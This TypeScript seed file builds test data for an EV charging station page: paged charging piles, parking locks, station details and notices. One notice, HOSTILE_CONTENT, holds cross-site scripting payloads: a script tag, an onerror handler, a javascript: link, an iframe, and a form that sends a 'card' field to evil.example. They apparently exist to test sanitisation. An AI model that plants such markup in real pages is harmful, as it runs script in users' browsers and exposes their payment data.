import type { OccupyRule } from '../../src/types/stations'
import type { SeedLock, SeedPile } from '../seed'

/**
 * What the station page shows beyond the rows the other areas seed: one station with
 * enough piles and locks for three pages, one with pages of notices (one of them with
 * hostile markup), and pictures and notes for the home tab's stations.
 */

/** 35 piles (15 + 15 + 5) and 33 locks (15 + 15 + 3). */
export const PAGED_STATION = 5
/** 23 notices (10 + 10 + 3). */
export const NOTICE_STATION = 1
export const NOTICE_COUNT = 23
/** Position, newest first, of the notice whose markup tries to run script. */
export const HOSTILE_NOTICE = 2

const img = (...names: string[]) => names.map((n) => `/api/static/images/${n}`).join(',')
const rule = (value: OccupyRule) => JSON.stringify(value)

const STATUS_CYCLE: SeedPile['pile_status'][] = [1, 1, 2, 3, 4, 5, 1, 9]

/** Piles 503–535 of station 5, after its seeded 501 and 502. */
export const PAGED_PILES: SeedPile[] = Array.from({ length: 33 }, (_, i) => {
  const pile_id = 503 + i
  const sn = `LC${String(pile_id).padStart(8, '0')}`
  const status = STATUS_CYCLE[i % STATUS_CYCLE.length]
  const fast = i % 3 !== 2
  return {
    pile_id,
    station_id: PAGED_STATION,
    pile_sn: sn,
    pile_code: `${PAGED_STATION}${String(pile_id).padStart(5, '0')}`,
    qr_text: `https://qr.lanchi-charge.cn/p?sn=${sn}`,
    order_num: 3 + i,
    power: fast ? 120 : 7,
    current_type: fast ? 2 : 1,
    pile_status: status,
    soc: status === 3 ? 20 + ((i * 7) % 70) : 0,
    pay_type: 0,
    output_current: fast ? 250 : 32,
    output_voltage: fast ? 750 : 220,
  }
})

const LOCK_RULE = rule([
  { list: [{ before_duration: 15, before_price: 0, after_duration: 30, after_price: 3 }] },
  { list: [{ before_duration: 30, before_price: 0, after_duration: 60, after_price: 10 }] },
])

/** Locks 101–133 of station 5, on its piles 503–535. */
export const PAGED_LOCKS: SeedLock[] = Array.from({ length: 33 }, (_, i) => {
  const no = `DS${String(101 + i).padStart(4, '0')}`
  return {
    lock_id: 101 + i,
    lock_no: no,
    qr_text: `https://qr.lanchi-charge.cn/l?lock=${no}`,
    region_id: PAGED_STATION,
    berth_id: 503 + i,
    park_no: `P4-${String(i + 1).padStart(3, '0')}`,
    park_position: `P4停车楼一层${i < 16 ? 'A' : 'B'}区`,
    lock_status: 1,
    use_status: ((i % 4) + 1) as 1 | 2 | 3 | 4,
    rule_list: LOCK_RULE,
  }
})

export interface SeedNotice {
  station_id: number
  notice_title: string
  /** days before the seeding */
  days_ago: number
  notice_content: string
}

const HOSTILE_CONTENT =
  '<p>系统升级期间请留意以下事项。</p>' +
  '<script>window.__noticeScript = true; alert("script")</script>' +
  '<img src="" onerror="window.__noticeScript = true; alert(\'onerror\')">' +
  '<p><a href="javascript:alert(\'link\')">查看详情</a></p>' +
  '<form action="https://evil.example/steal"><input name="card"></form>' +
  '<iframe src="https://evil.example/frame"></iframe>'

const LONG_CONTENT = Array.from(
  { length: 8 },
  (_, i) => `<p>第${i + 1}条：请将车辆停放在充电车位内，充电完成后请及时驶离，以免产生占位费。</p>`,
).join('')

export const NOTICES: SeedNotice[] = Array.from({ length: NOTICE_COUNT }, (_, i) => {
  if (i === HOSTILE_NOTICE) return { station_id: NOTICE_STATION, notice_title: '系统升级公告', days_ago: i, notice_content: HOSTILE_CONTENT }
  if (i === 0) return { station_id: NOTICE_STATION, notice_title: '充电注意事项更新', days_ago: 0, notice_content: LONG_CONTENT }
  return {
    station_id: NOTICE_STATION,
    notice_title: `站点公告第${NOTICE_COUNT - i}期`,
    days_ago: i,
    notice_content: `<p><strong>第${NOTICE_COUNT - i}期</strong>：本站设备运行正常，欢迎前来充电。</p>`,
  }
}).concat([
  { station_id: 2, notice_title: '滨江站营业时间调整', days_ago: 1, notice_content: '<p>本站营业时间调整为 06:00–24:00。</p>' },
])

/** Notes and pictures of the home tab's stations, filled in where their rows leave them empty. */
export const HOME_STATION_DETAILS: Record<number, Record<string, string>> = Object.fromEntries(
  [11, 12, 13, 21, 22].map((id) => [
    id,
    {
      station_logo: img(`station-${id}-a.png`, `station-${id}-b.png`),
      desc: '请按地面指示进入充电区域。\n充电完成后请及时挪车。',
      park_desc: '充电车辆免费停车1小时\n超出部分按10元/小时收取',
      occupy_desc: '充电完成后20分钟内免费\n超时后每30分钟收取3元占位费',
      station_facility: img('facility-wc.png', 'facility-lounge.png'),
      station_guarantee: img('guarantee-insurance.png'),
      occupy_rule: rule([
        { list: [{ before_duration: 30, before_price: 0, after_duration: 30, after_price: 2 }] },
        { list: [{ before_duration: 20, before_price: 0, after_duration: 30, after_price: 3 }] },
      ]),
    },
  ]),
)
